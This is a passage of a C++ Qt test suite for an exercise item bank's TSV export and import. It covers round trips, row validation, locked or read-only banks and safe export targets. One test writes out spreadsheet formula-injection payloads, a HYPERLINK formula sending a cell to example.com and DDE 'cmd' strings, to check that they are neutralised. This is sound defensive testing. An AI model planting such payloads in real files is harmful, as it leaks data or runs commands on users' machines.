// The item bank as a spreadsheet table: export, import (as a spreadsheet
// saves the file back), the refusal of bad rows and of banks that cannot be
// written, and the check of a bank.

#include <QFile>
#include <QTest>
#include <csignal>
#include <cstring>
#include <functional>
#include <sqlite3.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/sysmacros.h>
#include <unistd.h>

#include "bankfixture.h"
#include "core/error.h"
#include "itembank/exchange.h"
#include "itembank/selection.h"

using namespace itembank;
using bankfixture::readAll;
using bankfixture::TempBank;

namespace {

QByteArray defaultSource() { return readAll(QStringLiteral(":/itembank.tsv")); }

// The first ten items of the default bank: items that pass every check.
std::vector<Item> tenItems() {
    std::vector<Item> items = defaultItems();
    items.resize(10);
    return items;
}

// The bank's items in their exported form: the bank's content, compared whole.
QByteArray exported(const QString& bank) { return formatItems(readBankItems(bank)); }

std::vector<QStringList> hibaRows(const QString& bank) {
    std::vector<QStringList> rows;
    auto rs = db::DBEngine::OpenDatabase(bank)->OpenDynaset(QStringLiteral("hiba1"));
    for (; !rs->isEOF(); rs->MoveNext()) {
        QStringList row;
        for (const char* f : {"hiba", "mondat", "a", "felelet2"}) row << rs->field(QString::fromLatin1(f)).toString();
        rows.push_back(row);
    }
    return rows;
}

bool anyContains(const QStringList& list, const QString& a, const QString& b = QString()) {
    for (const QString& s : list)
        if (s.contains(a) && s.contains(b)) return true;
    return false;
}

// An exported text without its topic column (the fifth): the form of the
// default bank's source, which keeps to the item's own fields.
QByteArray withoutTopicColumn(const QByteArray& tsv) {
    QList<QByteArray> lines = tsv.split('\n');
    for (QByteArray& line : lines) {
        if (line.isEmpty()) continue;
        QList<QByteArray> f = line.split('\t');
        f.removeAt(4);
        line = f.join('\t');
    }
    return lines.join('\n');
}

QString topicNumber(int topic) { return QStringLiteral("Topic %1").arg(topic); }

// The first n lines of a TSV text (the header and n - 1 items).
QByteArray firstLines(const QByteArray& tsv, int n) {
    const QList<QByteArray> lines = tsv.split('\n');
    return lines.mid(0, n).join('\n') + '\n';
}

int expectError(const std::function<void()>& f) {
    try {
        f();
    } catch (const qz::Error& e) {
        return e.number();
    }
    return 0;
}

// The error a call throws, number and message (0 and empty for none).
std::pair<int, QString> errorOf(const std::function<void()>& f) {
    try {
        f();
    } catch (const qz::Error& e) {
        return {e.number(), e.message()};
    }
    return {0, QString()};
}

// The k-th filler of an item that is not its right answer (free to change).
QString& wrongFiller(Item& it, int k) {
    QString* fillers[] = {&it.a, &it.b, &it.c, &it.d};
    const auto right = QStringLiteral("ABCD").indexOf(it.felelet2);
    for (int i = 0, seen = 0; i < 4; ++i)
        if (i != right && seen++ == k) return *fillers[i];
    return it.a;
}

// Every name in a folder, hidden ones included.
QStringList listing(const QString& folder) {
    return QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot, QDir::Name);
}

// A message fit for one line: short, and without control characters.
bool oneShortLine(const QString& message) {
    return message.size() < 300 &&
           std::none_of(message.begin(), message.end(), [](QChar c) { return c.category() == QChar::Other_Control; });
}

}  // namespace

class TestExchange : public QObject {
    Q_OBJECT

private slots:
    void roundTrip_byteForByte();
    void import_asASpreadsheetSavesIt();
    void import_oneBadRowAmong500ChangesNothing();
    void import_faultsNamedByLineAndField_data();
    void import_faultsNamedByLineAndField();
    void import_refusedBanksStayUntouched();
    void import_everyProblemOfEveryRowAtOnce();
    void import_blankOrderKeyDrawn();
    void import_sameSentencesWarnAndImport();
    void check_cleanAndFaultyBanks();
    void roundTrip_formulaCellsProtected();
    void export_neverOverABankOrASpecialFile();
    void export_shortWriteLeavesTheOldFile();
    void importFile_refusedBeforeReading();
    void import_messagesQuoteShortExcerpts();
    void import_checkLeavesNoFile();
};

void TestExchange::roundTrip_byteForByte() {
    // The default bank goes out exactly as its source is written, with the
    // topic's name after the keys.
    TempBank bank(defaultItems());
    QTemporaryDir dir;
    const QString tsv = dir.filePath(QStringLiteral("items.tsv"));
    QCOMPARE(exportBank(bank.path(), tsv, topicNumber), 550);
    QCOMPARE(withoutTopicColumn(readAll(tsv)), defaultSource());
    const QList<QByteArray> lines = readAll(tsv).split('\n');
    QVERIFY(lines[0].startsWith("sorszam\tszint\tkulcs1\tkulcs2\ttopic\tsorrend2\t"));
    for (int n = 1; n <= 550; ++n) {
        const QList<QByteArray> f = lines[n].split('\t');
        QCOMPARE(QString::fromUtf8(f[4]), topicNumber(topicOfPair(QString::fromUtf8(f[2]), QString::fromUtf8(f[3]))));
    }

    // Into another bank and out again: the same bytes, the same items. The
    // topic column is not read: a changed name changes nothing.
    TempBank other;
    QByteArray renamed = readAll(tsv);
    renamed.replace("\tTopic 1\t", "\tsomething else\t");
    const ImportReading reading = readImport(renamed);
    QVERIFY2(reading.problems.isEmpty(), qPrintable(reading.problems.join('\n')));
    QVERIFY(reading.warnings.isEmpty());
    replaceItems(other.path(), reading.rows);
    const QString again = dir.filePath(QStringLiteral("again.tsv"));
    exportBank(other.path(), again, topicNumber);
    QCOMPARE(readAll(again), readAll(tsv));
    // The source form, without the column, reads the same.
    QCOMPARE(readImport(defaultSource()).rows.size(), std::size_t(550));

    // Fields a spreadsheet must see quoted come back as they were.
    std::vector<Item> items = tenItems();
    items[0].felelet1 += QStringLiteral(" Two lines:\nand a\ttab");
    items[1].felelet1 = QStringLiteral("\"Quoted\" at the start, \"\" and \" inside. ") + items[1].felelet1;
    items[2].felelet1 += QStringLiteral(" A line ending\r\nin the middle");
    const ImportReading quoted = readImport(formatItems(items));
    QVERIFY2(quoted.problems.isEmpty(), qPrintable(quoted.problems.join('\n')));
    QCOMPARE(quoted.rows[0].item.felelet1, items[0].felelet1);
    QCOMPARE(quoted.rows[1].item.felelet1, items[1].felelet1);
    QVERIFY(quoted.rows[2].item.felelet1.endsWith(QStringLiteral("A line ending\nin the middle")));
    QCOMPARE(quoted.rows[3].line, 7);  // lines counted in the file, not in rows

    // An item whose keys name no topic goes out with an empty name.
    Item stray = items[4];
    stray.kulcs1 = QStringLiteral("x");
    const QList<QByteArray> two = formatItems({items[4], stray}, topicNumber).split('\n');
    QCOMPARE(QString::fromUtf8(two[1].split('\t')[4]), topicNumber(topicOfPair(items[4].kulcs1, items[4].kulcs2)));
    QCOMPARE(two[2].split('\t')[4], QByteArray());
}

void TestExchange::import_asASpreadsheetSavesIt() {
    TempBank bank(defaultItems());
    bankfixture::execSql(bank.path(), "INSERT INTO hiba1 VALUES ('B', 'Mondat _____.', 'x', 'y', 'z', 'w', 'M', 'A')");
    const auto hibaBefore = hibaRows(bank.path());
    const QByteArray before = exported(bank.path());

    // The teacher edits two items and adds one; the spreadsheet saves with a
    // byte-order mark and CRLF, quotes a field, and moves a column.
    QString text = QString::fromUtf8(defaultSource());
    QStringList lines = text.split(QLatin1Char('\n'), Qt::SkipEmptyParts);
    auto edit = [&](int serial, int column, const QString& value) {
        QStringList f = lines[serial].split(QLatin1Char('\t'));
        QCOMPARE(f[0].toInt(), serial);
        f[column] = value;
        lines[serial] = f.join(QLatin1Char('\t'));
    };
    edit(3, 4, QStringLiteral("2999"));                           // sorrend2
    QStringList f5 = lines[5].split(QLatin1Char('\t'));
    edit(5, 11, f5[11] + QStringLiteral(" Ld. még a 12. leckét."));  // felelet1
    lines << QStringLiteral("551\t1\t1\t0\t17\tB\tA kulcsot a lábtörlő _____ találtam meg.\talá\talatt\talól\tmellé\t"
                            "\"A kulcsot a lábtörlő alatt találtam meg. – \"\"hol?\"\" kérdésre: alatt.\"");
    text = QStringLiteral("\uFEFF") + lines.join(QStringLiteral("\r\n")) + QStringLiteral("\r\n\t\t\r\n");
    QTemporaryDir dir;
    const QString tsv = dir.filePath(QStringLiteral("edited.tsv"));
    QVERIFY(bankfixture::writeFile(tsv, text.toUtf8()));

    const ImportReading reading = readImport(readAll(tsv));
    QVERIFY2(reading.problems.isEmpty(), qPrintable(reading.problems.join('\n')));
    QCOMPARE(reading.rows.size(), std::size_t(551));
    replaceItems(bank.path(), reading.rows);

    const std::vector<Item> items = readBankItems(bank.path());
    QCOMPARE(items.size(), std::size_t(551));
    QCOMPARE(items[2].sorrend2, 2999);
    QVERIFY(items[4].felelet1.endsWith(QStringLiteral(" Ld. még a 12. leckét.")));
    QCOMPARE(items[550].b, QStringLiteral("alatt"));
    QCOMPARE(items[550].felelet1, QStringLiteral("A kulcsot a lábtörlő alatt találtam meg. – \"hol?\" kérdésre: alatt."));
    QCOMPARE(items[0].mondat, defaultItems()[0].mondat);
    QVERIFY(checkBank(bank.path()).problems.isEmpty());
    QCOMPARE(hibaRows(bank.path()), hibaBefore);  // the failed items are never touched
    // The previous bank is kept beside it, whole.
    QCOMPARE(exported(bank.path() + QStringLiteral(".bak")), before);

    // The same edit saved as UTF-16 with its mark reads the same.
    const QString utf16 = lines.join(QStringLiteral("\r\n"));
    QByteArray bytes("\xFF\xFE");
    bytes += QByteArray(reinterpret_cast<const char*>(utf16.utf16()), utf16.size() * 2);
    const ImportReading wide = readImport(bytes);
    QVERIFY2(wide.problems.isEmpty(), qPrintable(wide.problems.join('\n')));
    QCOMPARE(wide.rows.size(), std::size_t(551));
    QCOMPARE(wide.rows[550].item.felelet1, items[550].felelet1);
}

void TestExchange::import_oneBadRowAmong500ChangesNothing() {
    TempBank bank(defaultItems());
    const QByteArray before = readAll(bank.path());
    QByteArray tsv = firstLines(defaultSource(), 501);  // header and 500 items
    QList<QByteArray> lines = tsv.split('\n');
    QList<QByteArray> f = lines[321].split('\t');
    f[5] = "E";  // felelet2 of item 321
    lines[321] = f.join('\t');
    tsv = lines.join('\n');

    const ImportReading reading = readImport(tsv);
    QCOMPARE(reading.problems.size(), 1);
    QVERIFY2(reading.problems[0].startsWith(QStringLiteral("line 322, felelet2: ")), qPrintable(reading.problems[0]));
    QVERIFY(reading.problems[0].contains(QStringLiteral("item 321")));
    QVERIFY(reading.rows.empty());
    QCOMPARE(readAll(bank.path()), before);
    QVERIFY(!QFile::exists(bank.path() + QStringLiteral(".bak")));
}

void TestExchange::import_faultsNamedByLineAndField_data() {
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QString>("start");  // how the message begins
    QTest::addColumn<QString>("words");  // and what it says
    const QByteArray src = firstLines(defaultSource(), 11);  // header and items 1 to 10
    auto withLine = [&](int n, const QByteArray& line) {
        QList<QByteArray> lines = src.split('\n');
        lines[n - 1] = line;
        return lines.join('\n');
    };
    auto field = [&](int n, int col, const QByteArray& value) {
        QList<QByteArray> f = src.split('\n')[n - 1].split('\t');
        f[col] = value;
        return withLine(n, f.join('\t'));
    };
    QTest::newRow("not a number") << field(4, 4, "12a") << "line 4, sorrend2: " << "\"12a\" is not a whole number";
    QTest::newRow("order key out of range") << field(4, 4, "3001") << "line 4, sorrend2: " << "order key";
    QTest::newRow("level") << field(3, 1, "4") << "line 3, szint: " << "level";
    QTest::newRow("no topic") << field(5, 3, "x") << "line 5, kulcs1, kulcs2: " << "names no topic";
    QTest::newRow("no gap") << field(6, 6, "Nincs benne hely.") << "line 6, mondat: " << "gap";
    QTest::newRow("empty filler") << field(7, 8, "") << "line 7, a, b, c, d: " << "filler is empty";
    QTest::newRow("same filler twice") << field(7, 8, src.split('\n')[6].split('\t')[7]) << "line 7, a, b, c, d: "
                                       << "two fillers";
    QTest::newRow("solution") << field(8, 11, "Más.") << "line 8, felelet1: " << "solution";
    QTest::newRow("serial twice") << field(9, 0, "2") << "line 9, sorszam: " << "on line 3 already";
    QTest::newRow("serial above 32767") << field(4, 0, "32768") << "line 4, sorszam: " << "not from 1 to 32767";
    QTest::newRow("serial far above") << field(4, 0, "99999999") << "line 4, sorszam: " << "not from 1 to 32767";
    QTest::newRow("serial 0") << field(4, 0, "0") << "line 4, sorszam: " << "not from 1 to 32767";
    QTest::newRow("serial and a NUL") << field(4, 0, QByteArray("3\0", 2)) << "line 4, sorszam: "
                                      << "\"3\\0\" is not a whole number";
    QTest::newRow("row too short") << withLine(10, src.split('\n')[9].split('\t').mid(0, 10).join('\t'))
                                   << "line 10, d, felelet1: " << "ends after 10 fields";
    QTest::newRow("value without a column") << withLine(10, src.split('\n')[9] + "\tjegyzet") << "line 10: "
                                            << "no column name";
    QTest::newRow("unknown column") << withLine(1, src.split('\n')[0] + "\tjegyzet") << "line 1: "
                                    << "unknown column \"jegyzet\"";
    QTest::newRow("missing column") << withLine(1, src.split('\n')[0].replace("\tszint", "\tszin")) << "line 1: "
                                    << "unknown column \"szin\"";
    QTest::newRow("quote never closed") << field(5, 11, "\"Nyitva marad") << "line 5: " << "never closed";
    QTest::newRow("not UTF-8") << field(8, 7, "f\xE9l") << "line 8: " << "not UTF-8";
    QTest::newRow("empty file") << QByteArray("\xEF\xBB\xBF\r\n") << "the file is empty" << "";
    QTest::newRow("header only") << src.split('\n')[0] << "the file holds no items" << "";
}

void TestExchange::import_faultsNamedByLineAndField() {
    QFETCH(QByteArray, file);
    QFETCH(QString, start);
    QFETCH(QString, words);
    const ImportReading reading = readImport(file);
    QVERIFY(reading.rows.empty());
    QVERIFY2(!reading.problems.isEmpty(), "no problem reported");
    bool found = false;
    for (const QString& p : reading.problems) found = found || (p.startsWith(start) && p.contains(words));
    QVERIFY2(found, qPrintable(reading.problems.join('\n')));
}

void TestExchange::import_refusedBanksStayUntouched() {
    const ImportReading reading = readImport(formatItems(tenItems()));
    QVERIFY(reading.problems.isEmpty());

    // Not an item bank: refused, the file as it was.
    QTemporaryDir dir;
    const QString foreign = dir.filePath(QStringLiteral("notes.mdb"));
    QVERIFY(bankfixture::writeFile(foreign, "Tuesday: irregular verbs\n"));
    QCOMPARE(expectError([&] { replaceItems(foreign, reading.rows); }), int(qz::ErrNotDatabase));
    QCOMPARE(readAll(foreign), QByteArray("Tuesday: irregular verbs\n"));
    QVERIFY(!QFile::exists(foreign + QStringLiteral(".bak")));

    // Read-only: refused before anything is written.
    TempBank readOnly(defaultItems());
    QFile::setPermissions(readOnly.path(), QFile::ReadOwner | QFile::ReadGroup | QFile::ReadOther);
    const QByteArray before = readAll(readOnly.path());
    QCOMPARE(expectError([&] { replaceItems(readOnly.path(), reading.rows); }), int(qz::ErrReadOnly));
    QCOMPARE(readAll(readOnly.path()), before);
    QVERIFY(!QFile::exists(readOnly.path() + QStringLiteral(".bak")));

    // In use by another program that is writing: refused, unchanged, no copy.
    TempBank locked(defaultItems());
    sqlite3* other = nullptr;
    QCOMPARE(sqlite3_open(locked.path().toUtf8().constData(), &other), SQLITE_OK);
    QCOMPARE(sqlite3_exec(other, "BEGIN IMMEDIATE; UPDATE test1 SET szint = 3 WHERE sorszam = 1", nullptr, nullptr, nullptr),
             SQLITE_OK);
    QCOMPARE(expectError([&] { replaceItems(locked.path(), reading.rows); }), int(qz::ErrLocked));
    sqlite3_exec(other, "ROLLBACK", nullptr, nullptr, nullptr);
    sqlite3_close(other);
    QCOMPARE(readBankItems(locked.path()).size(), std::size_t(550));
    QVERIFY(!QFile::exists(locked.path() + QStringLiteral(".bak")));

    // A copy that cannot be made stops the import too.
    TempBank blocked(defaultItems());
    QVERIFY(QDir().mkdir(blocked.path() + QStringLiteral(".bak.part")));
    QFile::remove(blocked.path() + QStringLiteral(".bak"));
    QVERIFY(QDir().mkpath(blocked.path() + QStringLiteral(".bak.part/x")));
    QVERIFY(expectError([&] { replaceItems(blocked.path(), reading.rows); }) != 0);
    QCOMPARE(readBankItems(blocked.path()).size(), std::size_t(550));
}

// A row with several problems, and rows whose serial number cannot be used,
// are reported whole in one reading: every field that is wrong, by line.
void TestExchange::import_everyProblemOfEveryRowAtOnce() {
    const QByteArray src = firstLines(defaultSource(), 11);
    QList<QByteArray> lines = src.split('\n');
    auto set = [&](int n, std::initializer_list<std::pair<int, QByteArray>> values) {
        QList<QByteArray> f = lines[n - 1].split('\t');
        for (const auto& [col, v] : values) f[col] = v;
        lines[n - 1] = f.join('\t');
    };
    set(3, {{4, "x"}, {5, "E"}, {1, "7"}, {2, ""}});  // order key, letter, level, main topic key
    set(5, {{0, "öt"}, {5, "F"}});                    // a serial number that is no number, and a letter
    set(7, {{0, "2"}, {11, "Más."}});                 // a serial number taken, and the solution
    const ImportReading reading = readImport(lines.join('\n'));
    QVERIFY(reading.rows.empty());
    const QString all = reading.problems.join('\n');
    for (const char* expected :
         {"line 3, sorrend2: \"x\" is not a whole number", "line 3, szint: the level is not 1, 2 or 3 (item 2)",
          "line 3, kulcs1, kulcs2: a topic key is not one character (item 2)",
          "line 3, felelet2: the right letter is not A, B, C or D (item 2)",
          "line 5, sorszam: \"öt\" is not a whole number", "line 5, felelet2: the right letter is not A, B, C or D\n",
          "line 7, sorszam: the serial number 2 is on line 3 already",
          "line 7, felelet1: the solution does not contain the filled sentence\n"})
        QVERIFY2((all + '\n').contains(QString::fromUtf8(expected)), qPrintable(QString::fromUtf8(expected) + "\n---\n" + all));
    QVERIFY2(!all.contains(QStringLiteral("line 3, sorrend2: the order key")), qPrintable(all));
    // In line order, and nothing about the other rows.
    QStringList sorted = reading.problems;
    std::stable_sort(sorted.begin(), sorted.end(), [](const QString& a, const QString& b) {
        return a.section(QLatin1Char(','), 0, 0).mid(5).toInt() < b.section(QLatin1Char(','), 0, 0).mid(5).toInt();
    });
    QCOMPARE(reading.problems, sorted);
    for (const QString& p : reading.problems)
        QVERIFY2(p.startsWith(QStringLiteral("line 3,")) || p.startsWith(QStringLiteral("line 5,")) ||
                     p.startsWith(QStringLiteral("line 7,")),
                 qPrintable(p));
    // A row checked under a stand-in serial number hears nothing about it.
    QCOMPARE(reading.problems.filter(QStringLiteral("line 5,")).size(), 2);
    QCOMPARE(reading.problems.filter(QStringLiteral("line 7,")).size(), 2);
}

// A teacher adding rows in a spreadsheet leaves the order key blank: it is
// drawn as the editor's New draws it.
void TestExchange::import_blankOrderKeyDrawn() {
    QByteArray tsv = firstLines(defaultSource(), 4);
    QList<QByteArray> lines = tsv.split('\n');
    for (int n : {2, 3}) {
        QList<QByteArray> f = lines[n].split('\t');
        f[4] = n == 2 ? "" : " ";
        lines[n] = f.join('\t');
    }
    QList<float> fractions{0.5f, 0.99999994f};
    const ImportReading reading = readImport(lines.join('\n'), [&] { return fractions.takeFirst(); });
    QVERIFY2(reading.problems.isEmpty(), qPrintable(reading.problems.join('\n')));
    QCOMPARE(reading.rows[0].item.sorrend2, defaultItems()[0].sorrend2);
    QCOMPARE(reading.rows[1].item.sorrend2, drawOrderKey(0.5f));
    QCOMPARE(reading.rows[2].item.sorrend2, 3000);
    QCOMPARE(drawOrderKey(0.0f), 1);
    // Without a generator of the caller's, the import draws its own.
    for (const ImportRow& r : readImport(lines.join('\n')).rows) QVERIFY(r.item.sorrend2 >= 1 && r.item.sorrend2 <= 3000);
}

// The same sentence twice, or nearly the same, is a teacher's choice: warned
// by line, imported.
void TestExchange::import_sameSentencesWarnAndImport() {
    std::vector<Item> items = tenItems();
    Item twin = items[1];
    twin.sorszam = 11;
    Item variant = items[2];
    variant.sorszam = 12;
    variant.mondat = QStringLiteral("Szerintem ") + variant.mondat;
    variant.felelet1 = QStringLiteral("Szerintem ") + variant.felelet1;
    items.push_back(twin);
    items.push_back(variant);
    const ImportReading reading = readImport(formatItems(items));
    QVERIFY2(reading.problems.isEmpty(), qPrintable(reading.problems.join('\n')));
    QCOMPARE(reading.rows.size(), std::size_t(12));
    QVERIFY2(reading.warnings.contains(QStringLiteral("line 12, mondat: the sentence is there twice (item 11)")),
             qPrintable(reading.warnings.join('\n')));
    QVERIFY2(reading.warnings.contains(QStringLiteral("line 3, mondat: nearly the same sentence as item 11 (line 12) (item 2)")),
             qPrintable(reading.warnings.join('\n')));
    QVERIFY2(reading.warnings.contains(QStringLiteral("line 4, mondat: nearly the same sentence as item 12 (line 13) (item 3)")),
             qPrintable(reading.warnings.join('\n')));
}

void TestExchange::check_cleanAndFaultyBanks() {
    TempBank clean(defaultItems());
    const BankCheck ok = checkBank(clean.path());
    QCOMPARE(ok.items, 550);
    QVERIFY(ok.problems.isEmpty());

    // A bank edited by hand elsewhere: a wrong letter.
    TempBank faulty(defaultItems());
    bankfixture::execSql(faulty.path(), "UPDATE test1 SET felelet2 = 'E' WHERE sorszam = 17;");
    const BankCheck bad = checkBank(faulty.path());
    QVERIFY2(anyContains(bad.problems, QStringLiteral("item 17: "), QStringLiteral("right letter")),
             qPrintable(bad.problems.join('\n')));
    // A serial number the random draw never reaches.
    bankfixture::execSql(faulty.path(), "UPDATE test1 SET sorszam = 32768 WHERE sorszam = 550;");
    QVERIFY(checkBank(faulty.path()).problems.contains(QStringLiteral("item 32768: the serial number is not from 1 to 32767")));
    // Without its unique serial-number index the file is no item bank: the
    // check says what is missing and leaves it as it is.
    bankfixture::execSql(faulty.path(), "DROP INDEX sorszam; UPDATE test1 SET sorszam = 40 WHERE sorszam = 41;");
    try {
        checkBank(faulty.path());
        QFAIL("a bank without its serial-number index must be refused");
    } catch (const qz::Error& e) {
        QCOMPARE(e.number(), int(qz::ErrNotDatabase));
        QVERIFY2(e.message().contains(QStringLiteral("sorszam")), qPrintable(e.message()));
    }

    // A missing file is not created by a check.
    QTemporaryDir dir;
    const QString missing = dir.filePath(QStringLiteral("qz_data.mdb"));
    QCOMPARE(expectError([&] { checkBank(missing); }), int(qz::ErrFileNotFound));
    QVERIFY(!QFile::exists(missing));
}

void TestExchange::roundTrip_formulaCellsProtected() {
    // Texts a spreadsheet would run as formulas, and texts that begin with
    // the apostrophe that protects them.
    std::vector<Item> items = tenItems();
    const QStringList texts{QStringLiteral("=HYPERLINK(\"http://example.com/?\"&A1,\"x\")"),
                            QStringLiteral("+cmd|' /C calc'!A0"),
                            QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"),
                            QStringLiteral("-ban"),
                            QStringLiteral("'ban"),
                            QStringLiteral("''"),
                            QStringLiteral("\tcmd"),
                            QStringLiteral("="),
                            QStringLiteral("-2")};
    for (int i = 0; i < texts.size(); ++i) wrongFiller(items[std::size_t(i)], 0) = texts[i];
    items[9].felelet1.prepend(QStringLiteral("=1+1 "));
    const QByteArray tsv = formatItems(items);
    for (const char* cell : {"\t=", "\t+", "\t@", "\t-", "\t\"\t", "\n=", "\n+", "\n@", "\n-"})
        QVERIFY2(!tsv.contains(cell), cell);
    QVERIFY(tsv.contains("\t'-ban\t"));
    QVERIFY(tsv.contains("\t''ban\t"));
    QVERIFY(tsv.contains("\t'''\t"));
    QVERIFY(tsv.contains("\t\"'\tcmd\"\t"));
    QVERIFY(tsv.contains("\t'=1+1 "));
    QVERIFY(formatItems({}).startsWith("sorszam\t"));  // the header as it is

    // Read back: every text exactly; out again: the same bytes.
    const ImportReading back = readImport(tsv);
    QVERIFY2(back.problems.isEmpty(), qPrintable(back.problems.join('\n')));
    std::vector<Item> read;
    for (const ImportRow& r : back.rows) read.push_back(r.item);
    for (int i = 0; i < texts.size(); ++i) QCOMPARE(wrongFiller(read[std::size_t(i)], 0), texts[i]);
    QCOMPARE(read[9].felelet1, items[9].felelet1);
    QCOMPARE(formatItems(read), tsv);
    // Through a bank and out of it: the same bytes, the same bank.
    TempBank bank;
    replaceItems(bank.path(), back.rows);
    QTemporaryDir dir;
    const QString out = dir.filePath(QStringLiteral("out.tsv"));
    QCOMPARE(exportBank(bank.path(), out), 10);
    QCOMPARE(readAll(out), tsv);
    replaceItems(bank.path(), readImport(readAll(out)).rows);
    QCOMPARE(exported(bank.path()), tsv);

    // A spreadsheet that saved the cells without their apostrophes: the same texts.
    QByteArray saved = tsv;
    saved.replace("\t'-ban\t", "\t-ban\t").replace("\t'=\t", "\t=\t");
    ImportReading bare = readImport(saved);
    QVERIFY2(bare.problems.isEmpty(), qPrintable(bare.problems.join('\n')));
    QCOMPARE(wrongFiller(bare.rows[3].item, 0), QStringLiteral("-ban"));
    QCOMPARE(wrongFiller(bare.rows[7].item, 0), QStringLiteral("="));
}

void TestExchange::export_neverOverABankOrASpecialFile() {
    TempBank bank(tenItems());
    replaceItems(bank.path(), readImport(formatItems(tenItems())).rows);  // keeps qz_data.mdb.bak
    TempBank other(tenItems());
    QTemporaryDir dir;
    auto at = [&](const char* name) { return dir.filePath(QString::fromLatin1(name)); };
    QVERIFY(QFile::link(bank.path(), at("link.mdb")));
    QVERIFY(::link(QFile::encodeName(bank.path()).constData(), QFile::encodeName(at("hard.mdb")).constData()) == 0);
    QVERIFY(QFile::link(bank.path() + QStringLiteral(".bak"), at("backup-link.tsv")));
    QVERIFY(QFile::copy(other.path(), at("renamed-bank.tsv")));
    QVERIFY(::mkfifo(QFile::encodeName(at("pipe")).constData(), 0644) == 0);
    QVERIFY(QDir().mkdir(at("folder")));
    QVERIFY(QFile::link(at("nowhere"), at("dangling.tsv")));
    QVERIFY(bankfixture::writeFile(at("read-only.tsv"), "kept"));
    QVERIFY(QFile::setPermissions(at("read-only.tsv"), QFile::ReadOwner | QFile::ReadGroup));
    const bool device = ::mknod(QFile::encodeName(at("null")).constData(), S_IFCHR | 0666, makedev(1, 3)) == 0;

    struct Target {
        QString path;
        int number;
        const char* words;
    };
    std::vector<Target> targets{
        {bank.path(), qz::ErrReadOnly, "is the item bank itself"},
        {at("link.mdb"), qz::ErrReadOnly, "is the item bank itself"},
        {at("hard.mdb"), qz::ErrReadOnly, "is the item bank itself"},
        {bank.path() + QStringLiteral(".bak"), qz::ErrReadOnly, "kept by the last import"},
        {at("backup-link.tsv"), qz::ErrReadOnly, "kept by the last import"},
        {other.path(), qz::ErrReadOnly, "is an item bank of this program"},
        {at("renamed-bank.tsv"), qz::ErrReadOnly, "is an item bank of this program"},
        {at("pipe"), qz::ErrNotRegularFile, "is not a regular file"},
        {at("folder"), qz::ErrNotRegularFile, "is a folder"},
        {at("dangling.tsv"), qz::ErrNotRegularFile, "which does not exist"},
        {at("read-only.tsv"), qz::ErrReadOnly, "is read-only"},
    };
    if (device) targets.push_back({at("null"), qz::ErrNotRegularFile, "is not a regular file"});

    auto state = [&] {
        QStringList s{listing(dir.path()).join(' '), listing(bank.folder()).join(' ')};
        for (const QString& f : {bank.path(), bank.path() + QStringLiteral(".bak"), other.path(), at("renamed-bank.tsv"),
                                 at("read-only.tsv")})
            s << QString::fromLatin1(bankfixture::fileHash(f).toHex());
        return s;
    };
    const QStringList before = state();
    for (const Target& t : targets) {
        const auto [number, message] = errorOf([&] { exportBank(bank.path(), t.path); });
        QVERIFY2(number == t.number && message.contains(QLatin1String(t.words)) &&
                     message.contains(QDir::toNativeSeparators(t.path)),
                 qPrintable(t.path + QStringLiteral(": ") + message));
    }
    QCOMPARE(state(), before);
    struct stat st {};
    QVERIFY(::lstat(QFile::encodeName(at("pipe")).constData(), &st) == 0 && S_ISFIFO(st.st_mode));
    if (device) QVERIFY(::lstat(QFile::encodeName(at("null")).constData(), &st) == 0 && S_ISCHR(st.st_mode));

    // A link to an earlier export is followed: the file it names gets the new text.
    QVERIFY(bankfixture::writeFile(at("old.tsv"), "old"));
    QVERIFY(QFile::link(at("old.tsv"), at("export-link.tsv")));
    QCOMPARE(exportBank(bank.path(), at("export-link.tsv")), 10);
    QCOMPARE(readAll(at("old.tsv")), formatItems(tenItems()));
    QVERIFY(QFileInfo(at("export-link.tsv")).isSymLink());
}

void TestExchange::export_shortWriteLeavesTheOldFile() {
    TempBank bank(defaultItems());
    QTemporaryDir dir;
    const QString tsv = dir.filePath(QStringLiteral("items.tsv"));
    QVERIFY(bankfixture::writeFile(tsv, "the last export\n"));
    const QFile::Permissions mode = QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup;
    QVERIFY(QFile::setPermissions(tsv, mode));
    // Room for 64 KB of the 117 KB: the kernel ends the write there, as a
    // full disk does.
    rlimit limit{};
    QCOMPARE(::getrlimit(RLIMIT_FSIZE, &limit), 0);
    const rlimit before = limit;
    limit.rlim_cur = 64 * 1024;
    const auto oldHandler = std::signal(SIGXFSZ, SIG_IGN);
    QCOMPARE(::setrlimit(RLIMIT_FSIZE, &limit), 0);
    const auto [number, message] = errorOf([&] { exportBank(bank.path(), tsv); });
    ::setrlimit(RLIMIT_FSIZE, &before);
    std::signal(SIGXFSZ, oldHandler);
    QCOMPARE(number, int(qz::ErrDiskFull));
    QVERIFY2(message.contains(QDir::toNativeSeparators(tsv)) &&
                 message.contains(QString::fromLocal8Bit(std::strerror(EFBIG))) &&
                 message.contains(QStringLiteral("left as it was")),
             qPrintable(message));
    QCOMPARE(readAll(tsv), QByteArray("the last export\n"));
    QCOMPARE(listing(dir.path()), QStringList{QStringLiteral("items.tsv")});

    // With room, the file is replaced whole and keeps its permissions.
    QCOMPARE(exportBank(bank.path(), tsv), 550);
    QCOMPARE(withoutTopicColumn(readAll(tsv)), defaultSource());
    QCOMPARE(QFileInfo(tsv).permissions() & (QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ReadGroup |
                                             QFile::WriteGroup | QFile::ReadOther | QFile::WriteOther),
             mode);
    QCOMPARE(listing(dir.path()), QStringList{QStringLiteral("items.tsv")});
}

void TestExchange::importFile_refusedBeforeReading() {
    QTemporaryDir dir;
    auto at = [&](const char* name) { return dir.filePath(QString::fromLatin1(name)); };
    const QByteArray text = formatItems(tenItems());
    QVERIFY(bankfixture::writeFile(at("items.tsv"), text));
    QVERIFY(QFile::link(at("items.tsv"), at("link.tsv")));
    QCOMPARE(readImportFile(at("items.tsv")), text);
    QCOMPARE(readImportFile(at("link.tsv")), text);

    // A file over the limit (sparse: it takes no room) is refused unread;
    // one at the limit is read.
    for (const qint64 size : {kImportSizeLimit + 1, kImportSizeLimit}) {
        QFile big(at("big.tsv"));
        QVERIFY(big.open(QIODevice::WriteOnly | QIODevice::Truncate) && big.resize(size));
        big.close();
        if (size > kImportSizeLimit) {
            const auto [number, message] = errorOf([&] { readImportFile(at("big.tsv")); });
